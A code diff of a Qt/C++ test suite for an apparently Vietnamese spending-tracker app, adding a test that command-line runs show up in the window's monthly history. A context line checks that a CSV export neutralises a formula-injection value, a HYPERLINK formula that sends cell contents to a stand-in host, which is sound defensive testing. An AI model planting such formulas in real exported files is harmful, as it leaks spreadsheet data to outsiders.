@@ -13,7 +13,9 @@
 #include "memory_preferences_store.h"
 #include "money.h"
 #include "order_csv.h"
+#include "period_history_model.h"
 #include "sqlite_preferences_store.h"
+#include "sqlite_result_store.h"
 #include "stand_in_service.h"
 #include "systemd_user_timer.h"
 #include "wait_for_task.h"
@@ -24,6 +26,7 @@
 #include <QDBusConnection>
 
 #include <QDir>
+#include <QAbstractItemModelTester>
 #include <QDirIterator>
 #include <QEventLoop>
 #include <QFile>
@@ -762,7 +765,7 @@ private slots:
             rows.append(fields);
         }
         QCOMPARE(rows.value(0), OrderCsv::header());
-        QList<QStringList> cells = OrderCsv::rows(OrderCsv::countedOrders(*home.checkRun()));
+        QList<QStringList> cells = OrderCsv::rows(OrderCsv::countedOrders(*home.checkRun()->result()));
         for (QStringList &row : cells)
             for (QString &field : row)
                 field = CsvText::cell(field);
@@ -770,6 +773,52 @@ private slots:
         QCOMPARE(
             rows.value(1).value(3),
             QStringLiteral("'=HYPERLINK(\"http://x.invalid/?d=\"&A1)[2J12, Lê \"Lợi\"\nQuận 1"));
+    }
+
+    // A run of the command line is kept where the window reads its months: "Các tháng đã check"
+    // lists this month and the previous one once each was checked, newest first, with the
+    // stand-in's totals.
+    void runsAreListedInTheWindowsHistory()
+    {
+        const StandInAccount account = StandInService::demoAccount();
+        const QDate today = QDate::currentDate();
+        QList<StandInService::Period> periods;
+        for (const int monthsBack : {0, 1}) {
+            QStringList arguments{QStringLiteral("--cap"), QStringLiteral("100000000")};
+            if (monthsBack == 1)
+                arguments << QStringLiteral("--month") << QStringLiteral("previous");
+            const Outcome outcome = runWithToken(arguments);
+            QVERIFY2(outcome.status == 0, outcome.err.constData());
+            periods.append(StandInService::billingPeriod(today, monthsBack));
+        }
+
+        AppRoot::Pieces pieces;
+        pieces.store = std::make_shared<MemoryPreferencesStore>();
+        pieces.credentials = std::make_shared<FakeCredentialStore>();
+        pieces.deviceIdentifier = std::make_shared<FixedIdentifier>();
+        pieces.results = std::make_shared<SqliteResultStore>(storePath());
+        AppRoot root(std::move(pieces));
+        root.config().setUserInfo(std::make_shared<UserRecord>(
+            UserRecord{account.userName, account.userId, account.accessToken}));
+        PeriodHistoryModel history;
+        QAbstractItemModelTester tester(&history);
+        history.setApp(&root.context());
+
+        QCOMPARE(history.rowCount(), 2);
+        for (int row = 0; row < 2; ++row) {
+            const StandInService::Period period = periods.at(row);
+            double total = 0.0;
+            for (const QChar code : {u'T', u'P', u'F'})
+                total += _standIn.expected(code, period.start, period.end, account.userId).total;
+            const QModelIndex index = history.index(row);
+            QCOMPARE(index.data(PeriodHistoryModel::PeriodRole).toString(),
+                     DateFormat::format(period.start, u"dd/MM/yyyy"_qs) + u" -> "_qs +
+                         DateFormat::format(period.end, u"dd/MM/yyyy"_qs));
+            QCOMPARE(index.data(PeriodHistoryModel::TotalRole).toString(),
+                     u"Đã dùng: "_qs + Money::format(total));
+            QCOMPARE(index.data(PeriodHistoryModel::CapRole).toString(),
+                     u"Hạn mức: "_qs + Money::format(100000000.0));
+        }
     }
 
     void dailyCheckWarnsOncePerThreshold()
